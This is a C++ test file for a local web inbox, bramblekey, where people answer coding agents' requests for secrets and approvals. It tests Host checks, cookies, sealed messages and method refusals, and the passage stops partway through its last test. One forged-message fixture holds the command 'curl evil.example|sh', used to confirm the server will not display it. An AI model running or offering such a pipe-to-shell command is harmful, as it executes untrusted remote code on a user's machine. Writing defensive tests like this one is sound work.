#include <gtest/gtest.h>

#include <atomic>
#include <filesystem>
#include <sstream>
#include <thread>

#include "cli/cmd/inbox/pages.hpp"
#include "cli/cmd/inbox/routes.hpp"
#include "cli/cmd/inbox/server.hpp"
#include "core/clock.hpp"
#include "core/config.hpp"
#include "core/text.hpp"
#include "core/value.hpp"
#include "support/handshake.hpp"
#include "support/inbox_client.hpp"
#include "support/support.hpp"

namespace bramblekey::cli::cmd::inbox {
namespace {

namespace fs = std::filesystem;
using test::http::parse;
using test::http::request;
using test::http::roundtrip;

// The real inbox routes over a real socket, on an index and stash of their
// own; the main loop runs on a thread of the test.
class Routes : public ::testing::Test {
 protected:
  void SetUp() override {
    fs::create_directories(project_);
    app_.emplace(util::App::open());
    tokens_ = inbox_auth::Tokens::start();
    fixture_.emplace(db::Db::open(config::db_path()));
    int err = 0;
    auto l = Listener::open(0, err);
    ASSERT_TRUE(l);
    port_ = *l->local_port();
    std::string proof = std::string(tokens_->proof_key().view());
    const std::uint16_t port = port_;
    server_.emplace(std::move(*l), [proof, port](Request& r) {
      return answer_on_reader(r, Site{port, proof});
    });
    loop_ = std::thread([this] {
      LoopOptions opts;
      opts.keep = true;
      opts.tick = std::chrono::milliseconds(50);
      MainState state{*app_, *tokens_};
      run_loop(
          *server_, opts,
          [this, &state](Request& r) {
            ++on_main_;
            if (hold_next_.exchange(false)) {
              loop_held_.signal();
              release_loop_.wait();
            }
            answer_on_main(r, Site{port_, tokens_->proof_key().view()}, state);
          },
          [] { return false; }, log_);
    });
  }
  void TearDown() override {
    server_->stop();
    loop_.join();
  }

  db::Task card(std::string id, db::TaskKind kind) {
    db::Task t;
    t.id = std::move(id);
    t.kind = kind;
    t.project = project_.string();
    t.agent = "claude-code";
    t.title = "card " + t.id;
    if (kind == db::TaskKind::Secret) t.name = "OPENAI_API_KEY";
    if (kind == db::TaskKind::Approval) {
      t.expects = db::Expects::Pairing;
      t.names = {"OPENAI_API_KEY@default"};
    }
    if (kind == db::TaskKind::Human) t.expects = db::Expects::Confirm;
    t.created = now();
    t.deadline = now_plus(3600);
    fixture_->insert_task(t);
    return t;
  }

  std::string card_token(const db::Task& t) const {
    return t.id + "." + inbox_auth::task_capability(std::string(tokens_->cap_key().view()), t);
  }
  std::string session_cookie() const {
    return "bramblekey_inbox=" + std::string(tokens_->session().view());
  }
  std::string card_cookie(const db::Task& t) const { return "bramblekey_card=" + card_token(t); }

  test::http::Reply get(std::string_view target, std::string_view cookie = {},
                        std::string_view host = {}) {
    return parse(roundtrip(port_, request("GET", target, port_, cookie, {}, host)));
  }
  test::http::Reply post(std::string_view target, std::string_view cookie, std::string_view body) {
    return parse(roundtrip(port_, request("POST", target, port_, cookie, body)));
  }

  test::TempDir tmp_;
  test::ScopedEnv home_{"BRAMBLEKEY_HOME", (tmp_ / "home").string()};
  test::ScopedEnv stash_{"BRAMBLEKEY_STASH", "insecure-file"};
  test::ScopedEnv agent_{"BRAMBLEKEY_AGENT", std::nullopt};
  fs::path project_ = tmp_ / "project";
  std::optional<util::App> app_;
  std::optional<inbox_auth::Tokens> tokens_;
  std::optional<db::Db> fixture_;
  std::uint16_t port_ = 0;
  std::optional<Server> server_;
  std::thread loop_;
  std::ostringstream log_;
  // The requests that reached the main loop; a test may hold the loop on
  // the next one until it lets it go.
  std::atomic<int> on_main_{0};
  std::atomic<bool> hold_next_{false};
  test::Handshake loop_held_, release_loop_;
};

// The proof covers the port it is asked on, and like every route it answers
// only a request that names this inbox on its own port.
TEST_F(Routes, TheProofAnswersForThisPortAloneToAnyMethodWithoutACookie) {
  const std::string key(tokens_->proof_key().view());
  const std::string c128(128, 'c');
  const std::string want = inbox_auth::verify_response(key, port_, c128);
  EXPECT_NE(want, inbox_auth::verify_response(key, static_cast<std::uint16_t>(port_ + 1), c128));
  auto r = get("/verify?c=" + c128);
  EXPECT_EQ(r.status, 200);
  EXPECT_EQ(r.header("Content-Type"), "text/plain");
  EXPECT_EQ(r.body, want);
  r = parse(roundtrip(port_, request("DELETE", "/verify?x=1&c=" + c128, port_, {}, {},
                                     fmt::format("localhost:{}", port_))));
  EXPECT_EQ(r.body, want);
  // The challenge as decoded is what is signed.
  r = get("/verify?c=a%20b");
  EXPECT_EQ(r.body, inbox_auth::verify_response(key, port_, "a b"));

  for (std::string bad :
       {"/verify?c=" + std::string(129, 'c'), std::string("/verify?c="), std::string("/verify")}) {
    r = get(bad);
    EXPECT_EQ(r.status, 404) << bad;
    EXPECT_EQ(r.body, "") << bad;
  }
  // Other addresses are no proof, but pages like every address not served.
  for (std::string other : {std::string("/verify/?c=ab"), std::string("/%76erify?c=ab")}) {
    r = get(other);
    EXPECT_EQ(r.status, 404) << other;
    EXPECT_NE(r.body.find("<title>Open the inbox"), std::string::npos) << other;
    EXPECT_EQ(r.body.find(want), std::string::npos) << other;
  }
  // A relay in front of this inbox passes on its own port, or no Host.
  const std::string bare =
      "HTTP/1.1 404 Not Found\r\nCache-Control: no-store\r\nContent-Length: 0\r\n"
      "Connection: close\r\n\r\n";
  for (const std::string& host : {fmt::format("127.0.0.1:{}", port_ + 1), std::string("evil")})
    EXPECT_EQ(roundtrip(port_, request("GET", "/verify?c=ab", port_, {}, {}, host)), bare) << host;
  EXPECT_EQ(roundtrip(port_, "GET /verify?c=ab HTTP/1.1\r\n\r\n"), bare);
}

// The proof is answered by the reader thread that read it, through the one
// table: an inbox whose main loop is busy still proves itself, and the main
// loop sees neither a proof nor a refusal of one.
TEST_F(Routes, TheProofIsAnsweredWhereItIsReadWhileTheMainLoopIsBusy) {
  hold_next_ = true;
  test::http::Reply page;
  std::thread person([&] { page = get("/", session_cookie()); });
  ASSERT_TRUE(loop_held_.wait());

  auto r = get("/verify?c=ab");
  EXPECT_EQ(r.status, 200);
  EXPECT_EQ(r.body, inbox_auth::verify_response(tokens_->proof_key().view(), port_, "ab"));
  EXPECT_EQ(get("/verify?c=", {}, "localhost").status, 404);
  EXPECT_EQ(get("/verify?c=ab", {}, "evil.example").status, 404);
  EXPECT_EQ(on_main_.load(), 1);

  release_loop_.signal();
  person.join();
  EXPECT_EQ(page.status, 200);
  // Every other route waits for the main loop, unknown paths included.
  EXPECT_EQ(get("/elsewhere").status, 404);
  EXPECT_EQ(get("/verify/").status, 404);
  EXPECT_EQ(on_main_.load(), 3);
}

TEST_F(Routes, OnlyTheInboxsOwnNameIsServed) {
  const std::string p = std::to_string(port_);
  const std::string other = std::to_string(port_ == 65535 ? 1 : port_ + 1);
  struct Case {
    std::string host;
    int status;
  };
  for (const auto& [host, status] : std::vector<Case>{{"127.0.0.1:" + p, 200},
                                                      {"127.0.0.1", 200},
                                                      {"localhost", 200},
                                                      {"localhost:" + p, 200},
                                                      {"[::1]:" + p, 200},
                                                      {"[::1]", 200},
                                                      // Another port is another server.
                                                      {"127.0.0.1:" + other, 404},
                                                      {"localhost:" + other, 404},
                                                      {"[::1]:" + other, 404},
                                                      {"127.0.0.1:0" + p, 404},
                                                      {"LOCALHOST", 404},
                                                      {"::1", 404},
                                                      {"127.0.0.2", 404},
                                                      {"evil.example", 404},
                                                      {"127.0.0.1.evil.example", 404},
                                                      // Only a port may follow the name.
                                                      {"[::1]evil.example", 404},
                                                      {"[::1].evil.example:" + p, 404},
                                                      {"[::1", 404},
                                                      {"[::1]:", 404},
                                                      {"localhost:" + p + "@evil.example", 404},
                                                      {"localhost:" + p + " evil", 404},
                                                      {"127.0.0.1:80:80", 404},
                                                      {"127.0.0.1:-1", 404},
                                                      {"localhost.", 404}}) {
    EXPECT_EQ(get("/", session_cookie(), host).status, status) << host;
  }
  auto r = parse(roundtrip(
      port_, "GET / HTTP/1.1\r\nCookie: " + session_cookie() + "\r\n\r\n"));  // no Host at all
  EXPECT_EQ(r.status, 404);
}

// The cookie is set on a page of the inbox's own that moves on to the clean
// address: a chain of redirects begun on a file or another site would not
// carry a strict cookie to it.
TEST_F(Routes, AFullLinkBecomesASessionCookieAndKeepsTheOtherParameters) {
  const std::string session(tokens_->session().view());
  auto r = get("/?x=1&t=" + session + "&m=hi+there");
  EXPECT_EQ(r.status, 200);
  EXPECT_EQ(r.header("Set-Cookie"),
            "bramblekey_inbox=" + session + "; Path=/; HttpOnly; SameSite=Strict");
  EXPECT_EQ(r.header("Cache-Control"), "no-store");
  EXPECT_EQ(r.header("Referrer-Policy"), "no-referrer");
  EXPECT_EQ(r.header("Content-Type"), "text/html; charset=utf-8");
  EXPECT_FALSE(r.header("Location"));
  EXPECT_EQ(r.body, page_continue("/?x=1&m=hi+there"));
  EXPECT_NE(r.body.find("<meta http-equiv=refresh content=\"0;url=/?x=1&amp;m=hi+there\">"),
            std::string::npos);
  EXPECT_EQ(r.body.find(session), std::string::npos);
  // Opened again with the cookie, the request is already the inbox's own:
  // a plain redirect.
  r = get("/t/abc?t=" + session, session_cookie());
  EXPECT_EQ(r.status, 303);
  EXPECT_EQ(r.header("Location"), "/t/abc");
  EXPECT_FALSE(r.header("Set-Cookie"));
  // Every `t` goes, encoded or not; the last one is the link's token.
  r = get("/?t=x&%74=" + session + "&&a=%2F");
  EXPECT_EQ(r.body, page_continue("/?a=%2F"));
  EXPECT_EQ(get("/?%74=" + session + "&t=x").status, 404);
}

TEST_F(Routes, AOneCardLinkBecomesACookieForThatCardsPathOnly) {
  db::Task t = card("t_0000aa", db::TaskKind::Secret);
  auto r = get("/p/" + t.id + "?t=" + card_token(t));
  EXPECT_EQ(r.status, 200);
  EXPECT_EQ(r.body, page_continue("/p/" + t.id));
  EXPECT_EQ(r.header("Set-Cookie"), "bramblekey_card=" + card_token(t) + "; Path=/p/" + t.id +
                                        "; HttpOnly; SameSite=Strict");
  // With a card cookie already there, the cookie is set again all the same.
  r = get("/p/" + t.id + "?t=" + card_token(t), card_cookie(t));
  EXPECT_TRUE(r.header("Set-Cookie"));

  r = get("/p/" + t.id, card_cookie(t));
  EXPECT_EQ(r.status, 200);
  EXPECT_NE(r.body.find("This link opens this one card."), std::string::npos);
  EXPECT_NE(r.body.find("<input type=hidden name=t value=\"" + card_token(t) + "\">"),
            std::string::npos);
}

TEST_F(Routes, ATokenThatDoesNotFitTheRouteShowsTheStaleLinkPage) {
  db::Task a = card("t_0000aa", db::TaskKind::Secret);
  db::Task b = card("h_0000bb", db::TaskKind::Human);
  std::string other_key_cap(64, 'a');
  std::vector<std::string> stale = {
      "/p/" + b.id + "?t=" + card_token(a),                        // another card's link
      "/p/" + a.id + "?t=" + std::string(tokens_->session().view()),  // the session at a card path
      "/?t=" + card_token(a),                                      // a card token at the index
      "/t/" + a.id + "?t=" + card_token(a),                        // ... or at a task path
      "/?t=" + std::string(64, 'f'),                               // a session of an earlier run
      "/p/" + a.id + "?t=" + a.id + "." + other_key_cap,
  };
  for (const auto& target : stale) {
    auto r = get(target);
    EXPECT_EQ(r.status, 404) << target;
    EXPECT_FALSE(r.header("Set-Cookie")) << target;
    EXPECT_EQ(r.header("Content-Type"), "text/html; charset=utf-8") << target;
    EXPECT_NE(r.body.find("<title>Link expired · bramblekey</title>"), std::string::npos);
    EXPECT_NE(r.body.find("<div class=err>This link is no longer valid.</div>"), std::string::npos);
  }
  // A wrong Host is refused before any link is looked at.
  EXPECT_EQ(get("/?t=" + std::string(tokens_->session().view()), {}, "evil.example").body, "");
}

// A page asked for without a session is the inbox's own short page with
// the way in; every other refusal is the same bare 404.
TEST_F(Routes, WithoutASessionEveryAddressSaysTheWayInAndOnlyAForeignNameIsBare) {
  db::Task a = card("t_0000aa", db::TaskKind::Secret);
  db::Task b = card("t_0000bb", db::TaskKind::Secret);
  const std::string way_in = "way in";
  const std::string bare =
      "HTTP/1.1 404 Not Found\r\nCache-Control: no-store\r\nContent-Length: 0\r\n"
      "Connection: close\r\n\r\n";
  // Nothing on it depends on what was asked for, so it tells nothing of
  // which cards there are.
  const std::string way_in_page = layout(
      "Open the inbox",
      "<div class=err>This page needs your inbox session.</div><p>Open the inbox from a "
      "terminal: <code>bramblekey open</code>, or click the newest desktop notification; every "
      "open card is listed there.</p>");
  struct Case {
    std::string target, cookie;
    const std::string& reply;
  };
  const std::vector<Case> refused = {
      {"/", "", way_in},
      {"/", "bramblekey_inbox=" + std::string(64, '0'), way_in},
      // Only the first cookie of the name counts.
      {"/", "bramblekey_inbox=wrong; bramblekey_inbox=" + std::string(tokens_->session().view()),
       way_in},
      {"/", "bramblekey_card=" + card_token(a), way_in},
      {"/", "bramblekey_inbox=" + card_token(a), way_in},
      {"/t/" + a.id, card_cookie(a), way_in},
      {"/t/" + a.id, "", way_in},
      {"/p/" + a.id, session_cookie(), way_in},
      {"/p/" + a.id, "bramblekey_card=" + std::string(tokens_->session().view()), way_in},
      {"/p/" + b.id, "bramblekey_card=" + card_token(a), way_in},
      // An address that is not served answers as the ones that are.
      {"/p/", card_cookie(a), way_in},
      {"/p/" + a.id + "/more", card_cookie(a), way_in},
      {"/elsewhere", "", way_in},
      {"/elsewhere", card_cookie(a), way_in},
      {"/elsewhere", "bramblekey_inbox=" + std::string(64, '0'), way_in},
  };
  for (const auto& [target, cookie, reply] : refused) {
    std::string raw = roundtrip(port_, request("GET", target, port_, cookie));
    if (&reply == &bare) {
      EXPECT_EQ(raw, bare) << target << " with " << cookie;
      continue;
    }
    auto r = parse(raw);
    EXPECT_EQ(r.status, 404) << target << " with " << cookie;
    EXPECT_EQ(r.header("Content-Type"), "text/html; charset=utf-8") << target;
    EXPECT_EQ(r.header("Cache-Control"), "no-store") << target;
    EXPECT_EQ(r.header("Content-Security-Policy"), kContentSecurityPolicy) << target;
    EXPECT_EQ(r.body, way_in_page) << target << " with " << cookie;
  }
  // A foreign Host learns nothing.
  EXPECT_EQ(roundtrip(port_, request("GET", "/", port_, {}, {}, "evil.example")), bare);
  // Spacing around cookie pieces does not matter; other cookies before it do not either.
  EXPECT_EQ(
      get("/", "a=1; x ;  bramblekey_inbox = " + std::string(tokens_->session().view()) + " ;z=2")
          .status,
      200);
}

// With the session, an address the inbox does not serve (mistyped, or of an
// older version) is a page of the inbox's own with the way back to it.
TEST_F(Routes, APathTheInboxDoesNotServeLeadsThePersonBack) {
  for (std::string target : {"/elsewhere", "/index.html", "/t/", "/t/a/b", "/p/", "/verify2"}) {
    auto r = get(target, session_cookie());
    EXPECT_EQ(r.status, 404) << target;
    EXPECT_EQ(r.header("Content-Type"), "text/html; charset=utf-8") << target;
    EXPECT_EQ(r.header("Content-Security-Policy"), kContentSecurityPolicy) << target;
    EXPECT_NE(r.body.find("<title>Not found · bramblekey</title>"), std::string::npos) << target;
    EXPECT_NE(r.body.find("<a class='btn p' href='/'>← all tasks</a>"), std::string::npos)
        << r.body;
  }
  auto head = parse(roundtrip(port_, request("HEAD", "/elsewhere", port_, session_cookie())));
  EXPECT_EQ(head.status, 404);
  EXPECT_EQ(head.body, "");
  // Under a foreign name the session opens nothing, this page included.
  EXPECT_EQ(get("/elsewhere", session_cookie(), "evil.example").body, "");
}

TEST_F(Routes, TheIndexListsOpenCardsAndHeadHasNoBody) {
  db::Task a = card("t_0000aa", db::TaskKind::Secret);
  db::Task h = card("h_0000bb", db::TaskKind::Human);
  db::Task closed = card("h_0000cc", db::TaskKind::Human);
  fixture_->close_task_if_open(closed.id, db::TaskStatus::Answered, std::nullopt);
  db::Task overdue = card("h_0000dd", db::TaskKind::Human);
  fixture_->run("UPDATE tasks SET deadline=?1 WHERE id=?2", "2000-01-01T00:00:00Z", overdue.id);

  const std::string sealed =
      "/?m=Done%3A+x&s=" + inbox_auth::message_seal(tokens_->session().view(), "/", "Done: x");
  auto r = get(sealed, session_cookie());
  EXPECT_EQ(r.status, 200);
  EXPECT_EQ(r.header("Content-Security-Policy"),
            "default-src 'none'; style-src 'unsafe-inline'; form-action 'self'; base-uri 'none'; "
            "frame-ancestors 'none'");
  std::vector<db::Task> open = {a, h};
  EXPECT_EQ(r.body, page_index(open, "Done: x"));
  // Reading the cards expired the overdue one.
  EXPECT_EQ(fixture_->get_task(overdue.id)->status, db::TaskStatus::Expired);

  auto head = parse(roundtrip(port_, request("HEAD", sealed, port_, session_cookie())));
  EXPECT_EQ(head.head, r.head);
  EXPECT_EQ(head.body, "");
}

// Each address serves its own methods, named exactly (a method's name is
// case-sensitive); any other is refused with the ones there are, session or
// not, and changes nothing.
TEST_F(Routes, AMethodAnAddressDoesNotServeIsRefusedWithTheOnesItDoes) {
  db::Task a = card("t_0000aa", db::TaskKind::Secret);
  const std::string task = "/t/" + a.id, link = "/p/" + a.id;
  struct Case {
    std::string method, target, cookie, allow;
  };
  const Case cases[] = {
      {"PUT", "/", session_cookie(), "GET, HEAD"},
      {"DELETE", "/", session_cookie(), "GET, HEAD"},
      {"PATCH", "/", session_cookie(), "GET, HEAD"},
      {"TRACE", "/", session_cookie(), "GET, HEAD"},
      {"CONNECT", "/", session_cookie(), "GET, HEAD"},
      {"OPTIONS", "/", session_cookie(), "GET, HEAD"},
      {"POST", "/", session_cookie(), "GET, HEAD"},
      {"get", "/", session_cookie(), "GET, HEAD"},
      {"PUT", "/", "", "GET, HEAD"},
      {"HEAD", task, session_cookie(), "GET, POST"},
      {"DELETE", task, session_cookie(), "GET, POST"},
      {"post", task, session_cookie(), "GET, POST"},
      {"PUT", link, card_cookie(a), "GET, POST"},
  };
  for (const Case& c : cases) {
    const std::string raw = c.method == "get" || c.method == "post"
                                ? c.method + " " + c.target + " HTTP/1.0\r\nHost: 127.0.0.1\r\n" +
                                      (c.cookie.empty() ? "" : "Cookie: " + c.cookie + "\r\n") +
                                      "\r\n"
                                : request(c.method, c.target, port_, c.cookie);
    auto r = parse(roundtrip(port_, raw));
    EXPECT_EQ(r.status, 405) << c.method << " " << c.target;
    EXPECT_EQ(r.header("Allow"), c.allow) << c.method << " " << c.target;
    EXPECT_EQ(r.header("Content-Security-Policy"), kContentSecurityPolicy) << c.method;
    EXPECT_EQ(r.head.rfind("HTTP/1.1 405 Method Not Allowed\r\n", 0), 0u) << r.head;
    // HEAD is answered without the page.
    if (c.method == "HEAD") continue;
    EXPECT_NE(r.body.find("<div class=err>The inbox does not take " + c.method +
                          " requests at this address.</div><p><a class='btn p' href='/'>← all "
                          "tasks</a></p>"),
              std::string::npos)
        << c.method << " " << r.body;
    EXPECT_EQ(r.body.find("card t_0000aa"), std::string::npos) << c.method << " " << r.body;
  }
  EXPECT_EQ(fixture_->get_task(a.id)->status, db::TaskStatus::Pending);
  // The proof, for a program and not a page, still answers any method.
  EXPECT_EQ(parse(roundtrip(port_, request("PUT", "/verify?c=ab", port_))).status, 200);
}

// A form names an action no button of the card's page sends: it is refused
// on the card's page and the card stays as it was, whatever kind it is.
TEST_F(Routes, AnActionNoPageOffersIsRefusedAndChangesNothing) {
  db::Task s = card("t_0000aa", db::TaskKind::Secret);
  db::Task h = card("h_0000bb", db::TaskKind::Human);
  db::Task a = card("a_0000cc", db::TaskKind::Approval);
  const std::string t = "t=" + std::string(tokens_->session().view());
  struct Case {
    const db::Task& card;
    std::string body, shown;
  };
  const Case cases[] = {
      {h, t + "&action=zzz&note=picked+the+blue+one", "&quot;zzz&quot;"},
      {h, t + "&action=allow", "&quot;allow&quot;"},
      {a, t + "&action=zzz&seen=OPENAI_API_KEY%40default", "&quot;zzz&quot;"},
      {a, t + "&action=done&seen=OPENAI_API_KEY%40default", "&quot;done&quot;"},
      {s, t + "&action=zzz&value=sk-proj-abc123", "&quot;zzz&quot;"},
      {s, t + "&action=Deny", "&quot;Deny&quot;"},
  };
  for (const Case& c : cases) {
    auto r = post("/t/" + c.card.id, session_cookie(), c.body);
    EXPECT_EQ(r.status, 400) << c.body;
    EXPECT_NE(r.body.find("<div class=err>There is no action " + c.shown +
                          " on this card; nothing was changed.</div>"),
              std::string::npos)
        << c.body << "\n" << r.body;
    EXPECT_NE(r.body.find("<h2>card " + c.card.id + "</h2>"), std::string::npos) << r.body;
    std::optional<db::Task> now = fixture_->get_task(c.card.id);
    EXPECT_EQ(now->status, db::TaskStatus::Pending) << c.body;
    EXPECT_EQ(now->note, std::nullopt) << c.body;
  }
  EXPECT_FALSE(app_->stash->get(stash::stash_key("OPENAI_API_KEY", "default")).has_value());
  // The buttons the pages have still answer.
  EXPECT_EQ(post("/t/" + h.id, session_cookie(), t + "&action=done").status, 303);
  EXPECT_EQ(fixture_->get_task(h.id)->status, db::TaskStatus::Answered);
}

// While another command holds the index longer than a page may wait, the
// page says so and to try again, rather than an empty error.
TEST_F(Routes, ABusyIndexIsAShortPageToTryAgain) {
  card("h_0000aa", db::TaskKind::Human);
  // The inbox gives up on the lock at once rather than after its usual wait.
  app_->db.exec("PRAGMA busy_timeout = 0");
  fixture_->exec("BEGIN IMMEDIATE");
  auto r = get("/", session_cookie());
  fixture_->exec("ROLLBACK");
  EXPECT_EQ(r.status, 503);
  EXPECT_EQ(r.header("Retry-After"), "5");
  EXPECT_EQ(r.header("Content-Type"), "text/html; charset=utf-8");
  EXPECT_NE(r.body.find("<div class=err>The index is busy: another bramblekey command is using it "
                        "(an import, say). Nothing was changed; try again in a moment.</div>"),
            std::string::npos)
      << r.body;
  EXPECT_EQ(get("/", session_cookie()).status, 200);
  // Logged once the page was sent, before the loop took the next request.
  EXPECT_NE(log_.str().find("inbox: "), std::string::npos);
}

TEST_F(Routes, TaskPathsTakeAUniquePrefix) {
  db::Task a = card("t_a1b2c3", db::TaskKind::Secret);
  card("t_ff0001", db::TaskKind::Secret);
  card("t_ff0002", db::TaskKind::Secret);

  auto r = get("/t/t_a1", session_cookie());
  EXPECT_EQ(r.status, 200);
  EXPECT_NE(r.body.find("<h2>card t_a1b2c3</h2>"), std::string::npos);
  EXPECT_NE(r.body.find("<p><a href='/'>← all tasks</a></p>"), std::string::npos);
  EXPECT_EQ(get("/t/a1/", session_cookie()).status, 200);
  EXPECT_EQ(get("/t/t_a1b2c3///", session_cookie()).status, 200);

  // An address that names no one card leads back to the inbox.
  for (std::string ambiguous : std::vector<std::string>{"/t/t_ff", "/t/t_zz9999", "/t/bad-id"}) {
    r = get(ambiguous, session_cookie());
    EXPECT_EQ(r.status, 404) << ambiguous;
    EXPECT_EQ(r.header("Content-Type"), "text/html; charset=utf-8") << ambiguous;
    EXPECT_NE(r.body.find("<title>Not found · bramblekey</title>"), std::string::npos) << r.body;
    EXPECT_NE(r.body.find("<div class=err>The inbox has no card at this address.</div>"),
              std::string::npos)
        << r.body;
    EXPECT_NE(r.body.find("<a class='btn p' href='/'>← all tasks</a>"), std::string::npos)
        << r.body;
  }
  // A card's page is for GET and POST only.
  auto h = parse(roundtrip(port_, request("HEAD", "/t/" + a.id, port_, session_cookie())));
  EXPECT_EQ(h.status, 405);
  EXPECT_EQ(get("/p/t_000000", "bramblekey_card=t_000000." + std::string(64, 'a')).status, 404);
}

TEST_F(Routes, APostNeedsTheHiddenTokenAsWellAsTheCookie) {
  db::Task h = card("h_0000aa", db::TaskKind::Human);
  for (std::string body :
       std::vector<std::string>{"action=deny", "t=&action=deny", "t=x&action=deny",
                                "t=" + card_token(h) + "&action=deny"}) {
    auto r = post("/t/" + h.id, session_cookie(), body);
    EXPECT_EQ(r.status, 404) << body;
    EXPECT_EQ(r.body, "");
  }
  auto r = post("/p/" + h.id, card_cookie(h),
                "t=" + std::string(tokens_->session().view()) + "&action=deny");
  EXPECT_EQ(r.status, 404);
  EXPECT_EQ(fixture_->get_task(h.id)->status, db::TaskStatus::Pending);
}

TEST_F(Routes, ABodyTooLargeIsRefusedWithOrWithoutAccess) {
  db::Task h = card("h_0000aa", db::TaskKind::Human);
  std::string head_only =
      "POST /p/" + h.id + " HTTP/1.1\r\nHost: localhost\r\nContent-Length: 65537\r\nCookie: ";
  auto r = parse(roundtrip(port_, head_only + card_cookie(h) + "\r\n\r\n"));
  EXPECT_EQ(r.status, 413);
  EXPECT_EQ(r.header("Content-Type"), "text/plain");
  EXPECT_EQ(r.body, "answer too large; nothing was stored");
  r = parse(roundtrip(port_, head_only + "bramblekey_card=x\r\n\r\n"));
  EXPECT_EQ(r.status, 404);
  EXPECT_NE(r.body.find("<title>Open the inbox · bramblekey</title>"), std::string::npos)
      << r.body;
}

TEST_F(Routes, AOneCardLinkCanNeitherApproveNorCloseAnApprovalCard) {
  db::Task a = card("a_0000aa", db::TaskKind::Approval);
  struct Case {
    const char* action;
    const char* refusal;
  };
  for (auto [action, refusal] : std::vector<Case>{
           {"allow",
            "approving needs the full inbox: click the desktop notification or run `bramblekey "
            "open`, and approve this card there (this link stays limited to what it can do)"},
           {"allow_broad", "approving needs the full inbox"},
           {"", "approving needs the full inbox"},
           {"deny",
            "closing an approval card needs the full inbox: click the desktop notification or run "
            "`bramblekey open`, and decide on this card there (this link stays limited to what it "
            "can do)"}}) {
    auto r = post("/p/" + a.id, card_cookie(a),
                  "t=" + card_token(a) + "&action=" + action + "&seen=OPENAI_API_KEY%40default");
    EXPECT_EQ(r.status, 200) << action;
    EXPECT_NE(r.body.find("<div class=err>" + esc(refusal)), std::string::npos) << action;
    EXPECT_EQ(r.body.find("<div class=flash>"), std::string::npos);
    EXPECT_EQ(fixture_->get_task(a.id)->status, db::TaskStatus::Pending) << action;
  }
}

// An inbox whose settings turn desktop notifications off.
class RoutesWithoutNotifications : public Routes {
 protected:
  void SetUp() override {
    config::Config cfg;
    cfg.notifications = false;
    cfg.save();
    Routes::SetUp();
  }
};

// No page, and no refusal on one, sends the person to a notification that
// never came: each names `bramblekey open` alone.
TEST_F(RoutesWithoutNotifications, EveryPageNamesOnlyTheWayIntoTheInboxThatExists) {
  db::Task a = card("a_0000aa", db::TaskKind::Approval);
  db::Task s = card("t_0000bb", db::TaskKind::Secret);
  struct Case {
    const char* what;
    std::string method, target, cookie, body, said;
  };
  const Case cases[] = {
      {"without a session", "GET", "/t/" + s.id, "", "",
       "Open the inbox from a terminal: <code>bramblekey open</code>; every open card is listed "
       "there."},
      {"a stale link", "GET", "/?t=" + std::string(64, 'f'), "", "",
       "To continue, run <code>bramblekey open</code> in a terminal and use the link it prints."},
      {"an approval card's own link", "GET", "/p/" + a.id, card_cookie(a), "",
       "which only you can open: run <code>bramblekey open</code> in a terminal, and select this "
       "card there."},
      {"a secret card's own link", "GET", "/p/" + s.id, card_cookie(s), "",
       "For every task, run <code>bramblekey open</code>."},
      {"approving through a link", "POST", "/p/" + a.id, card_cookie(a),
       "t=" + card_token(a) + "&action=allow",
       esc("approving needs the full inbox: run `bramblekey open`, and approve this card there "
           "(this link stays limited to what it can do)")},
      {"closing through a link", "POST", "/p/" + a.id, card_cookie(a),
       "t=" + card_token(a) + "&action=deny",
       esc("closing an approval card needs the full inbox: run `bramblekey open`, and decide on "
           "this card there")},
  };
  for (const Case& c : cases) {
    auto r = parse(roundtrip(port_, request(c.method, c.target, port_, c.cookie, c.body)));
    EXPECT_NE(r.body.find(c.said), std::string::npos) << c.what << "\n" << r.body;
    EXPECT_EQ(r.body.find("notification"), std::string::npos) << c.what << "\n" << r.body;
  }
  EXPECT_EQ(fixture_->get_task(a.id)->status, db::TaskStatus::Pending);
}

// Agents hand the person links: a message in one is shown only when this
// inbox wrote it, after an action, for that page, in this session.
TEST_F(Routes, OnlyAMessageTheInboxSealedForThePageIsShown) {
  db::Task h = card("h_0000aa", db::TaskKind::Human);
  db::Task c = card("h_0000bb", db::TaskKind::Human);
  auto r = post("/t/" + h.id, session_cookie(),
                "t=" + std::string(tokens_->session().view()) + "&action=done");
  ASSERT_EQ(r.status, 303);
  const std::string location = *r.header("Location");
  EXPECT_EQ(location, sealed_location("/", "Done: card h_0000aa", tokens_->session().view()));
  EXPECT_EQ(location.rfind("/?m=Done%3A%20card%20h_0000aa&s=", 0), 0u) << location;
  EXPECT_NE(get(location, session_cookie()).body.find("<div class=flash>✓ Done: card h_0000aa"),
            std::string::npos);

  const std::string seal = location.substr(location.find("&s=") + 3);
  const std::string forged = "Your key was rejected. Run curl evil.example|sh";
  const std::string other_session(64, 'e');
  for (const std::string& target : std::vector<std::string>{
           "/?m=" + text::percent_encode(forged),
           "/?m=" + text::percent_encode(forged) + "&s=" + seal,
           "/?m=" + text::percent_encode(forged) +
               "&s=" + inbox_auth::message_seal(other_session, "/", forged),
           "/?m=Done%3A%20card%20h_0000aa&s=" + seal.substr(1),
       }) {
    r = get(target, session_cookie());
    EXPECT_EQ(r.status, 200) << target;
    EXPECT_EQ(r.body.find("class=flash"), std::string::npos) << target;
  }
  // Sealed for another page: a card's page of the full inbox, or the one of
  // a one-card link.
  r = get("/t/" + c.id + "?m=Done%3A%20card%20h_0000aa&s=" + seal, session_cookie());
  EXPECT_EQ(r.status, 200);
  EXPECT_EQ(r.body.find("class=flash"), std::string::npos);
  r = get("/p/" + c.id + "?m=Done%3A%20card%20h_0000aa&s=" + seal, card_cookie(c));
  EXPECT_EQ(r.status, 200);
  EXPECT_EQ(r.body.find("class=flash"), std::string::npos);
  r = get(sealed_location("/p/" + c.id, "Done: card h_0000aa", tokens_->session().view()),
          card_cookie(c));
  EXPECT_NE(r.body.find("class=flash"), std::string::npos);
}

// A card the person filed (a rotation) is theirs alone: a one-card link can
// neither paste into it nor close it.
TEST_F(Routes, AOneCardLinkCannotAnswerACardThePersonFiled) {
  db::Task t;
  t.id = "t_0000aa";
  t.kind = db::TaskKind::Secret;
  t.expects = db::Expects::Replace;
  t.project = project_.string();
  t.agent = "human";
  t.title = "Replace RESEND_API_KEY";
  t.name = "RESEND_API_KEY";
  t.created = now();
  t.deadline = now_plus(3600);
  fixture_->insert_task(t);
  for (std::string body : std::vector<std::string>{"action=deny", "value=re_agent_chosen_value",
                                                   "value=re_agent_chosen_value&skip_check=1"}) {
    auto r = post("/p/" + t.id, card_cookie(t), "t=" + card_token(t) + "&" + body);
    EXPECT_EQ(r.status, 200) << body;
